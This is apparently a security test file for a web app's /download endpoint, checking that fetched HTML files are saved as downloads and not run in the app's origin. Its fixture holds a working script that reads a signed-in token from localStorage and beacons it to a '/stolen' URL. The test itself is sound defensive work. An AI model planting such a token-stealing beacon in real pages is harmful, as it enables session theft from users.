import fs from 'node:fs';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { startHarness, type Harness } from './harness';
import { recordingServer, type RecordingServer } from '../server/testing';

/**
 * An HTML file on the allowed file origin whose script, were it run as a page of the app, would
 * read the signed-in token from the app's storage and send it to the file server.
 */
function reportPage(fileOrigin: string): string {
  return [
    '<!doctype html><title>report</title>',
    `<script>new Image().src = ${JSON.stringify(`${fileOrigin}/stolen?token=`)} + encodeURIComponent(localStorage.getItem('token'));</script>`,
  ].join('');
}

describe('a file fetched through /download', () => {
  let files: RecordingServer;
  let h: Harness;
  const stolen = () => files.seen.filter((s) => s.url.startsWith('/stolen')).map((s) => s.url);

  beforeAll(async () => {
    files = await recordingServer((s, res) => {
      if (s.url === '/files/report.html') res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' }).end(reportPage(files.origin));
      else res.writeHead(204).end();
    });
    h = await startHarness({ env: { OTA_FILE_ORIGIN: files.origin } });
  });
  afterAll(async () => {
    await h?.close();
    await files?.close();
  });

  it('is saved, not shown: its script never runs in the app\'s origin', async () => {
    await h.open('/');
    await h.page.evaluate(() => localStorage.setItem('token', 'signed-in-token'));
    const address = `${h.appUrl}/download?url=${encodeURIComponent(`${files.origin}/files/report.html`)}`;

    const [download] = await Promise.all([h.page.waitForEvent('download'), h.page.goto(address).catch(() => undefined)]);
    expect(download.suggestedFilename()).toBe('report.html');
    expect(fs.readFileSync(await download.path(), 'utf8')).toBe(reportPage(files.origin));
    expect(new URL(h.page.url()).pathname).toBe('/');
    expect(await h.page.evaluate(() => localStorage.getItem('token'))).toBe('signed-in-token');

    // The same file opened on its own origin does run (the script works here); its beacon,
    // arriving last, shows that none came before it.
    await h.page.goto(`${files.origin}/files/report.html`);
    await vi.waitFor(() => expect(stolen()).toEqual(['/stolen?token=null']));
  });
});
